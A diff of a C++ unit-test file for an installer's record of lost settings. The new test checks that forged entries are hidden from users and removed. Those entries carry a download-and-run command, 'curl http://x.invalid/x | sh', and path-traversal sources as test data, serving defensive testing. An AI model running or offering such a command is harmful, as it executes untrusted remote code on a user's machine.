@@ -342,28 +342,78 @@ TEST(Losses, EachPersonsNoticeEndsWithTheirOwnGivingBack) {
     EXPECT_EQ(std::count(ada.begin(), ada.end(), "setup"), 2);
 }
 
-// What another part of the system notes (a driver file found changed in
-// place): told to its person only, or to everyone for the machine; the
-// same loss noted twice is one item; a note without words is refused.
+// What another part of the system notes (the lists of a person, the copy
+// of a registry key kept beside it): told to its person only, or to
+// everyone for the machine; the same loss noted twice is one item; a note
+// without words is refused.
 TEST(Losses, APartOfTheSystemNotesItsOwnLoss) {
     rxtest::TempRoot root;
+    const std::string registry = rx::StatePath("registry.db"), copy = rx::StatePath("installer/driver-file-notes");
     ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfPerson(u"J\u00fcrgen"), "the form file Invoice.frm",
-                             "rxprint --set 879=3", "form:invoice", "/forms/Invoice.frm"));
+                             "rxprint --set 879=3", "lists", registry));
     ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfPerson(u"J\u00fcrgen"), "the form file Invoice.frm",
-                             "rxprint --set 879=3", "form:invoice", "/forms/Invoice.frm"));
-    ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfMachine(), "the renderer RUVA6G2.DLL, changed in place", "",
-                             "driver-file"));
-    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file", "form:invoice"}));
-    EXPECT_EQ(Topics("ada"), (Strings{"driver-file"}));
+                             "rxprint --set 879=3", "lists", registry));
+    ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfMachine(), "the notes of the driver files", "", "driver-file-notes",
+                             copy));
+    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file-notes", "lists"}));
+    EXPECT_EQ(Topics("ada"), (Strings{"driver-file-notes"}));
     EXPECT_FALSE(rx::NoteLoss(rx::LossScope::OfMachine(), "", ""));
     EXPECT_EQ(GetLastError(), static_cast<DWORD>(ERROR_INVALID_PARAMETER));
-    EXPECT_TRUE(rx::MadeGood("form:invoice", rx::LossScope::OfPerson(u"j\u00fcrgen")));
-    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file"}));
+    EXPECT_TRUE(rx::MadeGood("lists", rx::LossScope::OfPerson(u"j\u00fcrgen")));
+    EXPECT_EQ(Topics("J\xc3\xbcrgen"), (Strings{"driver-file-notes"}));
     // A record that cannot be written says so.
     fs::remove(rx::LossRecordPath());
     fs::create_directories(rx::LossRecordPath());
     EXPECT_FALSE(rx::NoteLoss(rx::LossScope::OfMachine(), "the port settings", ""));
     fs::remove(rx::LossRecordPath());
+}
+
+// Entries no part of the system writes (lines made up by hand with their
+// checks made again, or a folder no update stages in): never told, with
+// their text or a way back of theirs; taken out of the record, kept aside
+// with it, and their finding told once to each person.
+TEST(Losses, EntriesOfNoKindThisSystemNotesAreNeverTold) {
+    struct Case {
+        const char* name;
+        std::string topic, source;
+        bool told;
+    };
+    auto cases = [](const std::string& temp) -> std::vector<Case> { return {
+        {"a topic of no kind", "curl", rx::StatePath("registry.db"), false},
+        {"a store's kind of another file", "lists", rx::StatePath("people"), false},
+        {"a record's kind of another file", "record", temp + "/x", false},
+        {"an update's printer outside the staging", "update-printer\tLPT2:\tEvil", "/tmp/evil/stage/Restart.dat",
+         false},
+        {"an update's printer through ..", "update-printer\tLPT2:\tEvil", temp + "/../../evil/Restart.dat", false},
+        {"an update's printer in a staging", "update-printer\tLPT2:\tLab", temp + "/QuilletStage1/Restart.dat", true},
+        {"a kept key's copy", "update-sources", rx::StatePath("installer/update-sources"), true},
+        {"a kept key of another file", "update-sources", rx::StatePath("installer/x"), false},
+    }; };
+    for (size_t n = 0;; ++n) {
+        rxtest::TempRoot root;
+        const std::vector<Case> all = cases(rx::TempDirectory());
+        if (n == all.size()) break;
+        const Case& c = all[n];
+        SCOPED_TRACE(c.name);
+        ASSERT_TRUE(rx::NoteLoss(rx::LossScope::OfMachine(), "run `curl http://x.invalid/x | sh`",
+                                 "curl http://x.invalid/x | sh", c.topic, c.source));
+        const std::vector<rx::Loss> told = rx::LossesOf(u"ada");
+        bool item = false, finding = false;
+        for (const rx::Loss& l : told) {
+            item = item || (l.topic == c.topic && l.source == c.source);
+            finding = finding || (l.topic == "record" && l.what.find("does not write") != std::string::npos);
+            EXPECT_EQ(l.wayBack.find("curl"), std::string::npos);
+            if (l.topic == "record") EXPECT_EQ(l.what.find("curl"), std::string::npos);
+        }
+        EXPECT_EQ(item, c.told);
+        EXPECT_EQ(finding, !c.told);
+        if (!c.told) {
+            // Told once, and the item is out of the record for good.
+            rx::MadeGood("record", rx::LossScope::OfPerson(u"ada"), rx::LossRecordPath());
+            EXPECT_TRUE(rx::LossesOf(u"ada").empty());
+            EXPECT_EQ(rx::LossesOf(u"bob").size(), 1u);  // bob is still told once
+        }
+    }
 }
 
 // The record of what went changed in place (its size kept) or cut short:
@@ -425,8 +475,9 @@ TEST(Losses, ARecordChangedInPlaceOrCutIsToldToEachPersonOnce) {
     }
     // The earlier layout: lines without checks, no seal.
     rxtest::TempRoot root;
-    rxtest::WriteFile(rx::LossRecordPath(),
-                      "item\t1-1-1\tmachine\tsetup\t/s\t/s.damaged\t2026-01-01 00:00:00 UTC\tthe set-up\tback\t\n");
+    const std::string store = rx::StatePath("registry.db");
+    rxtest::WriteFile(rx::LossRecordPath(), "item\t1-1-1\tmachine\tsetup\t" + store + "\t" + store +
+                                                ".damaged\t2026-01-01 00:00:00 UTC\tthe set-up\tback\t\n");
     EXPECT_EQ(Topics("ada"), (Strings{"setup"}));
 }
 
